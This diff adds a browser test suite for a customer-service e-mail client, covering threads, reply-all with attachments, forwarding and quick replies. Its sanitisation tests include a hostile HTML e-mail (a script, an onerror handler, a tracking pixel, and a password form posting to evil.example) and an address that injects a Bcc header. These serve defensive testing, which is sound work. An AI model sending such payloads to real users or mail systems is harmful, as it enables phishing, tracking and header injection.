@@ -1,0 +1,187 @@
+import { createHash } from 'node:crypto'
+import { afterAll, afterEach, beforeAll, beforeEach, describe, expect, it } from 'vitest'
+import type { Page } from 'playwright-core'
+import { control, signIn, until, useBrowserSuite, type ClientPage } from './harness'
+import { CONTROL, HOST } from '../scripts/services.ts'
+
+const suite = useBrowserSuite({ beforeAll, afterAll, beforeEach, afterEach })
+
+const OWN = 'atendimento@demo.example'
+interface Sent { id: number; protocolo: number; to: string[] | null; encaminha: boolean; repliedIdMsg: unknown; texto: string; dadosAdicionais: any; anexos: { filename: string; mimeType: string; bytes: number | null; sha256: string | null }[] }
+const outbox = (id: number) => control<Sent[]>('/control/outbox?protocolo=' + id)
+/** The agent's e-mails in the session that `pick` keeps, once there is one. */
+const sentWhere = (id: number, pick: (m: Sent) => boolean) => async () => {
+  const list = (await outbox(id)).filter(pick)
+  return list.length ? list : null
+}
+const sha = (b: Buffer) => createHash('sha256').update(b).digest('hex')
+
+/** Every request the page tries; those that leave the loopback are stopped and kept. */
+async function fence(page: Page): Promise<string[]> {
+  const outside: string[] = []
+  await page.context().route('**/*', (route) => {
+    const url = new URL(route.request().url())
+    if (url.hostname === HOST || url.protocol === 'data:' || url.protocol === 'blob:') return route.continue()
+    outside.push(url.href)
+    return route.abort()
+  })
+  return outside
+}
+
+/** An e-mail session of Ana's, signed in through the login page and opened from her session list. */
+async function emailOn(body: Record<string, unknown>): Promise<{ c: ClientPage; id: number; outside: string[] }> {
+  const { id } = await control<{ id: number }>('/control/email-session', { agent: 'Ana Souza', nome: 'Maria Cliente', ...body })
+  const c = await suite.open(undefined, '#/login')
+  const outside = await fence(c.page)
+  await signIn(c)
+  await c.page.locator('.linha-lista__titulo', { hasText: 'Maria Cliente' }).click()
+  await c.page.locator('.email .mensagens-email').waitFor()
+  return { c, id, outside }
+}
+
+const cards = (c: ClientPage) => c.page.locator('.email-card[data-id]')
+
+/** Types into the reply dialog's editor as the agent would. */
+async function write(c: ClientPage, text: string) {
+  const editor = c.page.locator('.resposta-modal .ql-editor')
+  await editor.waitFor()
+  await editor.click()
+  await c.page.keyboard.type(text)
+}
+
+describe('e-mail view', () => {
+  it('shows a thread of ten e-mails in order, with sender, recipients and date', async () => {
+    const { c, outside } = await emailOn({ from: 'maria@cliente.example', cc: ['joao@cliente.example'], assunto: 'Pedido 10', thread: 10 })
+    await until(async () => (await cards(c).count()) === 10, 10_000, 'ten cards')
+    const ids = await cards(c).evaluateAll((els) => els.map((e) => Number((e as HTMLElement).dataset.id)))
+    expect(ids).toEqual([...ids].sort((a, b) => a - b))
+    const bodies = await cards(c).locator('.email-card__corpo').allTextContents()
+    expect(bodies.map((b) => /(\d+)/.exec(b)?.[1])).toEqual(['1', '2', '3', '4', '5', '6', '7', '8', '9', '10'])
+    const first = cards(c).first()
+    expect(await first.locator('.email-card__de').textContent()).toBe('maria@cliente.example')
+    expect(await first.locator('.email-card__para').textContent()).toContain(OWN)
+    expect(await first.locator('.email-card__data').textContent()).toMatch(/^Enviado em: \S{3}, \d{1,2} de \S{3} de \d{4}/)
+    // the customer's cards answer, the agent's forward or answer to all
+    expect(await first.locator('.email-card__responder').count()).toBe(1)
+    expect(await cards(c).nth(1).locator('.email-card__responder').count()).toBe(0)
+    expect(await c.page.locator('.email__assunto').textContent()).toBe('Pedido 10')
+    expect(outside).toEqual([])
+  })
+
+  it('answers to all with two attachments: the server gets the recipients and both files intact', async () => {
+    const { c, id, outside } = await emailOn({ from: 'maria@cliente.example', cc: ['joao@cliente.example'], assunto: 'Contrato', thread: 3 })
+    await control('/control/customer-email', { protocolo: id, from: 'pedro@cliente.example', texto: '<p>Incluam-me, por favor.</p>', emails: [OWN] })
+    await until(async () => (await cards(c).count()) === 4, 10_000, 'the new e-mail')
+    await cards(c).last().locator('.email-card__responder-todos').click()
+    const chips = c.page.locator('.resposta-modal__destinatario')
+    const texts = async () => (await chips.allTextContents()).map((x) => x.replace(/\s+/g, ' ').trim())
+    await chips.first().waitFor()
+    expect(await texts()).toEqual(['M maria@cliente.example', 'J joao@cliente.example', 'P pedro@cliente.example'])
+
+    await write(c, 'Seguem os dois documentos.')
+    // the emoji picker's own data comes from the client's server, never from outside
+    await c.page.locator('.emoji-menu__abrir').click()
+    const emoji = c.page.locator('emoji-picker').locator('button.emoji[role=menuitem]').first()
+    await emoji.waitFor({ timeout: 15_000 })
+    const picked = await emoji.textContent()
+    await emoji.click()
+    await c.page.keyboard.press('Escape')
+    expect((await c.page.locator('.resposta-modal .ql-editor').textContent())?.endsWith(picked!)).toBe(true)
+
+    const a = Buffer.from('%PDF-1.4\n' + 'contrato '.repeat(5000))
+    const b = Buffer.from(Array.from({ length: 300_000 }, (_, i) => (i * 7919) % 256))
+    await c.page.locator('.resposta-modal__anexar').click()
+    await c.page.locator('.anexar-email__arquivos input[type=file]').setInputFiles([
+      { name: 'contrato.assinado.pdf', mimeType: 'application/pdf', buffer: a },
+      { name: 'planilha', mimeType: '', buffer: b },
+    ])
+    await c.page.locator('.anexar-email__anexar').click()
+    expect(await c.page.locator('.resposta-modal__arquivo').allTextContents()).toEqual(['contrato.assinado.pdf', 'planilha'])
+    await c.page.locator('.resposta-modal__enviar').click()
+
+    const [mail] = await until(sentWhere(id, (m) => m.anexos.length > 0), 20_000, 'the e-mail')
+    expect(mail!.to).toEqual(['maria@cliente.example', 'joao@cliente.example', 'pedro@cliente.example'])
+    expect(mail!.encaminha).toBe(false)
+    expect(mail!.texto).toContain('Seguem os dois documentos.')
+    expect(mail!.texto).not.toContain('&nbsp;')
+    expect(mail!.anexos.map((x) => [x.filename, x.bytes, x.sha256])).toEqual([
+      ['contrato.assinado.pdf', a.length, sha(a)],
+      ['planilha', b.length, sha(b)],
+    ])
+    // the sent e-mail shows in the thread with its files under their names
+    await c.page.locator('.email-card[data-id] .email-card__arquivo', { hasText: 'contrato.assinado.pdf' }).waitFor()
+    expect(outside).toEqual([])
+  })
+
+  it('forwards an e-mail to an outside address only, and the answered card keeps its own recipients', async () => {
+    const { c, id } = await emailOn({ from: 'maria@cliente.example', cc: ['joao@cliente.example'], assunto: 'Nota fiscal', thread: 1 })
+    const card = cards(c).first()
+    const para = await card.locator('.email-card__para').textContent()
+    await card.locator('.email-card__encaminhar').click()
+    const input = c.page.locator('.resposta-modal__para input[role=combobox]')
+    await input.fill('fiscal@contabilidade.example')
+    await input.press('Enter')
+    // an address with a line break would reach the mailer's headers: refused
+    await input.fill('x@y.example\nBcc: todos@evil.example')
+    await input.press('Enter')
+    expect((await c.page.locator('.resposta-modal__destinatario').allTextContents()).map((x) => x.replace(/\s+/g, ' ').trim())).toEqual(['F fiscal@contabilidade.example'])
+    // the backslash key offers the queue's quick replies; one replaces the whole draft
+    await write(c, 'rascunho \\')
+    await c.page.locator('.autocomplete-modal__item', { hasText: 'recebido' }).click()
+    await until(async () => (await c.page.locator('.resposta-modal .ql-editor').textContent()) === 'Recebemos seu e-mail e retornaremos em até um dia útil.', 5000, 'the quick reply')
+    await c.page.locator('.resposta-modal__enviar').click()
+    const [mail] = await until(sentWhere(id, (m) => m.texto.includes('um dia útil')), 10_000, 'the forward')
+    expect(mail).toMatchObject({ to: ['fiscal@contabilidade.example'], encaminha: true })
+    expect(mail!.dadosAdicionais.emails).toEqual(['fiscal@contabilidade.example'])
+    await until(async () => (await cards(c).count()) === 2, 10_000, 'the forward in the thread')
+    expect(await cards(c).first().locator('.email-card__para').textContent()).toBe(para)
+  })
+
+  it('runs nothing a hostile e-mail carries, loads nothing from outside and keeps the page\'s look', async () => {
+    const { c, id, outside } = await emailOn({ from: 'maria@cliente.example', assunto: 'Promoção', thread: 1 })
+    await control('/control/customer-email', {
+      protocolo: id,
+      texto: '<style>body, .email__rodape { display: none !important }</style><link rel="stylesheet" href="https://evil.example/x.css">' +
+        '<p class="position-fixed" style="color:red;background:url(https://evil.example/bg.png)">Oferta <b>imperdível</b></p>' +
+        '<img src="x" onerror="window.__ran=1"><img src="https://evil.example/pixel.png"><script>window.__ran=2</script>' +
+        '<form action="https://evil.example/f"><input name="senha"><button>Entrar</button></form><iframe src="https://evil.example"></iframe>' +
+        '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example">',
+    })
+    const card = cards(c).last()
+    await card.locator('.email-card__corpo b', { hasText: 'imperdível' }).waitFor()
+    await c.page.waitForTimeout(500)
+    expect(await c.page.evaluate(() => (window as unknown as { __ran?: number }).__ran)).toBeUndefined()
+    expect(await card.locator('.email-card__corpo').locator('script, style, link, form, input, button, iframe, base, meta, [onerror], [class]').count()).toBe(0)
+    expect(await c.page.evaluate(() => getComputedStyle(document.body).display)).not.toBe('none')
+    expect(await c.page.locator('.email__speed-dial').isVisible()).toBe(true)
+    expect(await c.page.evaluate(() => document.baseURI)).toMatch(new RegExp(`^https://${HOST.replace(/\./g, '\\.')}/`))
+    expect(outside).toEqual([])
+    // the remote picture loads only when the agent asks for it
+    await card.locator('.email-card__imagens').click()
+    await until(() => outside.length > 0, 5000, 'the picture asked for')
+    expect(outside).toEqual(['https://evil.example/pixel.png'])
+  })
+
+  it('the demo page sends a customer\'s e-mail with a file and HTML and shows what the agent sent back', async () => {
+    const c = await suite.open(undefined, '#/login')
+    await signIn(c)
+    const demo = await c.context.newPage()
+    await demo.goto(CONTROL + '/')
+    await demo.locator('#email-session').selectOption('new')
+    await demo.locator('#email-from').fill('lucia@cliente.example')
+    await demo.locator('#email-body').fill('<p>Segue o <b>boleto</b>.</p>')
+    await demo.locator('#email-files').setInputFiles({ name: 'boleto.pdf', mimeType: 'application/pdf', buffer: Buffer.from('%PDF boleto') })
+    await demo.locator('#email-send').click()
+    await demo.locator('#status', { hasText: 'with 1 file' }).waitFor()
+
+    await c.page.locator('.linha-lista__titulo', { hasText: 'lucia' }).click()
+    const card = c.page.locator('.email-card[data-id]').first()
+    await card.locator('.email-card__corpo b', { hasText: 'boleto' }).waitFor()
+    expect(await card.locator('.email-card__arquivo').textContent()).toContain('boleto.pdf')
+    await card.locator('.email-card__responder').click()
+    await write(c, 'Pago, obrigado!')
+    await c.page.locator('.resposta-modal__enviar').click()
+    await demo.locator('#outbox li', { hasText: 'Pago, obrigado!' }).waitFor({ timeout: 15_000 })
+    expect(await demo.locator('#outbox li').first().textContent()).toContain('lucia@cliente.example')
+  })
+})
